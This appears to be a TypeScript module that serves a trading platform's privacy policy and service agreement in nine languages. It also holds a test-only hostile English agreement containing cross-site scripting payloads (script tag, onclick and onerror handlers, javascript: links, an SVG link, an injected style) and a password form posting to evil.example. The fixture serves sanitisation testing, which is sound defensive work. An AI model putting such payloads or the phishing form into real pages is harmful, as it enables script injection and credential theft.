import { acceptedLanguage } from './i18n.ts';

/**
 * The platform's two documents, the privacy policy and the service agreement, in the
 * nine languages of the client. They are HTML with plain line ends where the author
 * broke lines, some with CRLF and some with LF, as an editor in the back office leaves
 * them. A hostile English service agreement (a script, a style sheet, event attributes,
 * a form and a `javascript:` link, so that a client inserting it unsanitised shows it at
 * once) is served in its place only while a test switches it on.
 */

export type DocumentKind = 'privacy' | 'serviceAgreement';

export const DOCUMENT_LANGUAGES = ['en', 'ko', 'ja', 'de', 'fr', 'es', 'it', 'zh-Hant', 'zh-CN'] as const;
export type DocumentLanguage = (typeof DOCUMENT_LANGUAGES)[number];

/** The language of a request with no Accept-Language: the platform's own. */
export const HOME_LANGUAGE: DocumentLanguage = 'zh-CN';

const lf = (lines: string[]) => lines.join('\n');
const crlf = (lines: string[]) => lines.join('\r\n');

/** What a hostile document tries; the browser tests look for each of these. */
export const HOSTILE_MARKS = {
  scriptFlag: '__docScriptRan',
  styleColour: 'rgb(255, 0, 0)',
  visibleText: 'Trading leveraged contracts carries a high level of risk',
};

export const HOSTILE_SERVICE_AGREEMENT = crlf([
  '<h3>Service Agreement</h3>',
  `<p>${HOSTILE_MARKS.visibleText} and may not be suitable for every investor.</p>`,
  `<script>window.${HOSTILE_MARKS.scriptFlag} = 'script';</script>`,
  `<style>body, .doc_view { background: ${HOSTILE_MARKS.styleColour} !important; }</style>`,
  `<p onclick="window.${HOSTILE_MARKS.scriptFlag} = 'onclick'"><b>1. Accounts.</b> You keep your sign-in details to yourself.</p>`,
  `<img src="x-missing.png" alt="" onerror="window.${HOSTILE_MARKS.scriptFlag} = 'onerror'">`,
  '<p><b>2. Orders.</b> An order is final once the platform has confirmed it.',
  'Prices move while an order travels; the fill price may differ from the price shown.</p>',
  `<p>Read the <a href="javascript:window.${HOSTILE_MARKS.scriptFlag} = 'link'">full terms</a> or the <a href="https://example.com/terms">terms online</a>.</p>`,
  '<form action="https://evil.example/collect"><input name="pwd" placeholder="Password"><button>Confirm</button><textarea>x</textarea></form>',
  `<svg><a xlink:href="javascript:window.${HOSTILE_MARKS.scriptFlag} = 'svg'"><text>svg</text></a></svg>`,
  '<p><b>3. Closing.</b> You may close your account at any time once no position is open.</p>',
]);

type Texts = Record<DocumentKind, string>;

const DOCUMENTS: Record<DocumentLanguage, Texts> = {
  en: {
    privacy: lf([
      '<h3>Privacy Policy</h3>',
      '<p>We collect only what we need to run your account: your e-mail address, your nickname,',
      'your identity documents once you verify, and the records of your trades.</p>',
      '<p><b>How we use it.</b> To sign you in, to keep your funds safe, and to meet the law.</p>',
      '<ul><li>We never sell your data.</li><li>We keep it as long as the law requires.</li></ul>',
      '<p>Questions: <a href="https://example.com/privacy">example.com/privacy</a></p>',
    ]),
    serviceAgreement: crlf([
      '<h3>Service Agreement</h3>',
      '<p>This agreement sets out the terms on which we provide you with an account and access to our',
      'trading platform. Please read it carefully. By registering you confirm that you have read,',
      'understood and accepted it.</p>',
      '<p><b>1. Risk.</b> Contracts for difference and other leveraged products are complex and carry a',
      'high risk of losing money rapidly. Leverage magnifies gains and losses alike; you may lose all of',
      'the funds in your account. Trade only with money you can afford to lose.</p>',
      '<p><b>2. Your account.</b> You must be of legal age and allowed to trade in your country of',
      'residence. You keep your sign-in details to yourself and tell us at once if you believe someone',
      'else has used them. We may ask you to verify your identity before you deposit or withdraw.</p>',
      '<p><b>3. Orders.</b> An order is binding once the platform has confirmed it. Prices move while an',
      'order travels, so a market order may be filled at a price other than the one shown. A take profit',
      'or stop loss closes a position when the market reaches its level, at the first price available.</p>',
      '<p><b>4. Margin.</b> Each open position holds margin from your balance. If your equity falls below',
      'the level the platform requires, positions may be closed without notice to limit further loss.</p>',
      '<p><b>5. Deposits and withdrawals.</b> Deposits are credited once we have confirmed the payment.',
      'Withdrawals are paid only to an account or wallet in your own name and may be reviewed first.</p>',
      '<p><b>6. Fees.</b> A fee is charged when a position is opened, as shown in the order panel before',
      'you confirm. We publish any change to our fees on the platform before it applies.</p>',
      '<p><b>7. Closing your account.</b> You may close your account at any time once no position is',
      'open. We may suspend or close an account that breaches this agreement or the law.</p>',
      '<p><b>8. Contact.</b> Questions about this agreement go to our customer service, reachable from',
      'the user centre of the app.</p>',
    ]),
  },
  ko: {
    privacy: lf([
      '<h3>개인정보 처리방침</h3>',
      '<p>당사는 계정 운영에 필요한 정보만 수집합니다: 이메일 주소, 닉네임,',
      '인증 시 제출한 신분 서류, 그리고 거래 기록.</p>',
      '<p><b>이용 목적.</b> 로그인, 자금 보호, 법령 준수를 위해 사용합니다.</p>',
      '<ul><li>당사는 귀하의 데이터를 판매하지 않습니다.</li><li>법이 정한 기간 동안 보관합니다.</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>서비스 이용약관</h3>',
      '<p>레버리지 계약 거래는 높은 위험을 수반하며 모든 투자자에게 적합하지 않을 수 있습니다.</p>',
      '<p><b>1. 계정.</b> 로그인 정보는 본인만 보관해야 합니다.</p>',
      '<p><b>2. 주문.</b> 플랫폼이 확인한 주문은 최종적입니다.</p>',
    ]),
  },
  ja: {
    privacy: lf([
      '<h3>プライバシーポリシー</h3>',
      '<p>当社はアカウントの運営に必要な情報のみを収集します。メールアドレス、ニックネーム、',
      '本人確認書類、取引記録です。</p>',
      '<p><b>利用目的。</b>ログイン、資金の保護、法令の遵守のために利用します。</p>',
      '<ul><li>お客様のデータを販売することはありません。</li><li>法令が定める期間保管します。</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>サービス利用規約</h3>',
      '<p>レバレッジ取引は高いリスクを伴い、すべての投資家に適しているとは限りません。</p>',
      '<p><b>1. アカウント。</b>ログイン情報はご自身で管理してください。</p>',
      '<p><b>2. 注文。</b>プラットフォームが確認した注文は確定します。</p>',
    ]),
  },
  de: {
    privacy: lf([
      '<h3>Datenschutzerklärung</h3>',
      '<p>Wir erheben nur, was wir für Ihr Konto benötigen: Ihre E-Mail-Adresse, Ihren Spitznamen,',
      'Ihre Ausweisdokumente nach der Verifizierung und die Aufzeichnungen Ihrer Geschäfte.</p>',
      '<p><b>Verwendung.</b> Zur Anmeldung, zum Schutz Ihrer Gelder und zur Erfüllung gesetzlicher Pflichten.</p>',
      '<ul><li>Wir verkaufen Ihre Daten niemals.</li><li>Wir bewahren sie so lange auf, wie das Gesetz es verlangt.</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>Dienstleistungsvereinbarung</h3>',
      '<p>Der Handel mit gehebelten Kontrakten ist mit hohen Risiken verbunden und nicht für jeden Anleger geeignet.</p>',
      '<p><b>1. Konten.</b> Sie halten Ihre Anmeldedaten geheim.</p>',
      '<p><b>2. Aufträge.</b> Ein Auftrag ist endgültig, sobald die Plattform ihn bestätigt hat.</p>',
    ]),
  },
  fr: {
    privacy: lf([
      '<h3>Politique de confidentialité</h3>',
      '<p>Nous ne collectons que ce dont votre compte a besoin : votre adresse e-mail, votre pseudonyme,',
      "vos pièces d'identité après vérification et l'historique de vos transactions.</p>",
      '<p><b>Utilisation.</b> Pour vous connecter, protéger vos fonds et respecter la loi.</p>',
      '<ul><li>Nous ne vendons jamais vos données.</li><li>Nous les conservons aussi longtemps que la loi l’exige.</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>Contrat de service</h3>',
      '<p>Le trading de contrats à effet de levier comporte un risque élevé et ne convient pas à tous les investisseurs.</p>',
      '<p><b>1. Comptes.</b> Vous gardez vos identifiants pour vous.</p>',
      '<p><b>2. Ordres.</b> Un ordre est définitif dès que la plateforme l’a confirmé.</p>',
    ]),
  },
  es: {
    privacy: lf([
      '<h3>Política de privacidad</h3>',
      '<p>Solo recopilamos lo necesario para su cuenta: su correo electrónico, su apodo,',
      'sus documentos de identidad tras la verificación y el registro de sus operaciones.</p>',
      '<p><b>Uso.</b> Para iniciar sesión, proteger sus fondos y cumplir la ley.</p>',
      '<ul><li>Nunca vendemos sus datos.</li><li>Los conservamos el tiempo que exige la ley.</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>Acuerdo de servicio</h3>',
      '<p>Operar con contratos apalancados conlleva un alto riesgo y puede no ser adecuado para todos los inversores.</p>',
      '<p><b>1. Cuentas.</b> Mantenga sus datos de acceso en privado.</p>',
      '<p><b>2. Órdenes.</b> Una orden es definitiva una vez que la plataforma la ha confirmado.</p>',
    ]),
  },
  it: {
    privacy: lf([
      '<h3>Informativa sulla privacy</h3>',
      '<p>Raccogliamo solo ciò che serve al suo conto: indirizzo e-mail, nickname,',
      'documenti di identità dopo la verifica e lo storico delle operazioni.</p>',
      '<p><b>Uso.</b> Per l’accesso, la tutela dei fondi e il rispetto della legge.</p>',
      '<ul><li>Non vendiamo mai i suoi dati.</li><li>Li conserviamo per il tempo previsto dalla legge.</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>Contratto di servizio</h3>',
      '<p>Il trading di contratti con leva comporta un rischio elevato e potrebbe non essere adatto a tutti gli investitori.</p>',
      '<p><b>1. Conti.</b> Custodisca i suoi dati di accesso.</p>',
      '<p><b>2. Ordini.</b> Un ordine è definitivo una volta confermato dalla piattaforma.</p>',
    ]),
  },
  'zh-Hant': {
    privacy: lf([
      '<h3>隱私政策</h3>',
      '<p>我們只收集帳戶運作所需的資料：電子郵件地址、暱稱、',
      '完成驗證後的身分證件，以及您的交易紀錄。</p>',
      '<p><b>用途。</b>用於登入、保障資金安全及遵守法規。</p>',
      '<ul><li>我們絕不出售您的資料。</li><li>資料依法規要求的期間保存。</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>服務協議</h3>',
      '<p>槓桿合約交易風險較高，未必適合所有投資者。</p>',
      '<p><b>1. 帳戶。</b>請妥善保管您的登入資料。</p>',
      '<p><b>2. 訂單。</b>訂單經平台確認後即為最終。</p>',
    ]),
  },
  'zh-CN': {
    privacy: lf([
      '<h3>隐私政策</h3>',
      '<p>我们只收集账户运行所需的信息：电子邮件地址、昵称、',
      '完成认证后的身份证件，以及您的交易记录。</p>',
      '<p><b>用途。</b>用于登录、保障资金安全及遵守法律法规。</p>',
      '<ul><li>我们绝不出售您的数据。</li><li>数据按法律要求的期限保存。</li></ul>',
    ]),
    serviceAgreement: crlf([
      '<h3>服务协议</h3>',
      '<p>杠杆合约交易风险较高，未必适合所有投资者。</p>',
      '<p><b>1. 账户。</b>请妥善保管您的登录信息。</p>',
      '<p><b>2. 订单。</b>订单经平台确认后即为最终。</p>',
    ]),
  },
};

/**
 * The document language for an Accept-Language header: the platform's own language when the
 * header is absent, English when it names nothing we have.
 */
export function documentLanguage(header: string | undefined): DocumentLanguage {
  if (!header || !header.trim()) return HOME_LANGUAGE;
  return acceptedLanguage(header) ?? 'en';
}

/** The document for a request; `hostile` (a test's switch) serves the hostile English agreement instead. */
export function documentText(kind: DocumentKind, header: string | undefined, hostile = false): string {
  const lang = documentLanguage(header);
  if (hostile && kind === 'serviceAgreement' && lang === 'en') return HOSTILE_SERVICE_AGREEMENT;
  return DOCUMENTS[lang][kind];
}
